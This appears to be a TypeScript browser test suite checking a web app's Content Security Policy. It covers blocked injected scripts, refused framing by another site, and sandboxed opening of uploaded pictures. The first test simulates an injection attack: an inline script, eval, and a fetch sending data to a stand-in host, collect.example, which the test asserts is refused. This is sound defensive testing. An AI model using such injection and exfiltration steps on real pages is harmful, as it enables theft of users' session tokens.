import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import { demoToken, eventually, storeToken } from './flows';
import { BASE_URL, failOnPolicyViolations, pendingPolicyViolations, standForFile } from './harness';

const stand = standForFile({ captcha: false });

describe('the page policy', () => {
  it('refuses a script the page did not bring, and the refusal fails the test', async () => {
    const { context, page } = await stand.newPhone();
    await storeToken(context, await demoToken());
    // Signed in, so that the token is in the page's storage; the tabs, where a signed-in
    // member stays (on /sign-in the gate would move on at a moment of its own).
    await page.goto(`${BASE_URL}/`);
    await page.getByRole('tab', { name: '我的' }).waitFor({ timeout: 15000 });

    // What an injected script would try: an inline script element, eval, a script from
    // elsewhere, and sending the token out.
    const outcome = await page.evaluate(async () => {
      const inline = document.createElement('script');
      inline.textContent = 'window.__e2eInjected = "inline"';
      document.head.append(inline);
      // From a timer, as the page's own code would run it: the tools' evaluation that runs
      // this function is itself exempt from the policy.
      const evaluated = await new Promise<string>((resolve) =>
        setTimeout(() => {
          try {
            resolve(String(eval('"ran"')));
          } catch {
            resolve('refused');
          }
        }),
      );
      let sent = 'refused';
      try {
        await fetch(`https://collect.example/?t=${localStorage.length}`, { mode: 'no-cors' });
        sent = 'sent';
      } catch {
        // refused
      }
      return {
        inline: (window as { __e2eInjected?: string }).__e2eInjected ?? 'refused',
        evaluated,
        sent,
      };
    });
    assert.deepEqual(outcome, { inline: 'refused', evaluated: 'refused', sent: 'refused' });

    await eventually(() => {
      const directives = pendingPolicyViolations().map((item) => item.directive);
      for (const directive of ['script-src-elem', 'script-src', 'connect-src']) {
        assert.ok(directives.includes(directive), `${directive} in ${directives.join(', ')}`);
      }
    });
    // The check every test runs after itself throws, which fails that test.
    assert.throws(failOnPolicyViolations, /script-src-elem: inline/);
    assert.doesNotThrow(failOnPolicyViolations);
    await context.close();
  });

  it('cannot be framed by another site', async () => {
    const { context, page } = await stand.newPhone();
    await context.route('http://other.example/', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<!doctype html><iframe id="app" src="${BASE_URL}/sign-in"></iframe>`,
      }),
    );
    await page.goto('http://other.example/');
    // The browser reports the refusal to no page: it shows its error page in the frame.
    await eventually(() =>
      assert.ok(
        page.frames().some((frame) => frame.url().startsWith('chrome-error:')),
        page
          .frames()
          .map((frame) => frame.url())
          .join(', '),
      ),
    );
    assert.ok(!page.frames().some((frame) => frame.url().startsWith(BASE_URL)));
    await context.close();
  });

  it('opens an uploaded picture as a sandboxed document, away from the token', async () => {
    const { context, page } = await stand.newPhone();
    await storeToken(context, await demoToken());
    const reply = await page.goto(`${BASE_URL}/profile/upload/service/wechat-qr`);
    assert.match(reply?.headers()['content-security-policy'] ?? '', /^sandbox;/);
    const reach = await page.evaluate(() => {
      try {
        return `storage of ${localStorage.length}`;
      } catch (error) {
        return (error as Error).name;
      }
    });
    assert.equal(reach, 'SecurityError');
    assert.equal(await page.evaluate(() => window.origin), 'null');
    await context.close();
  });
});
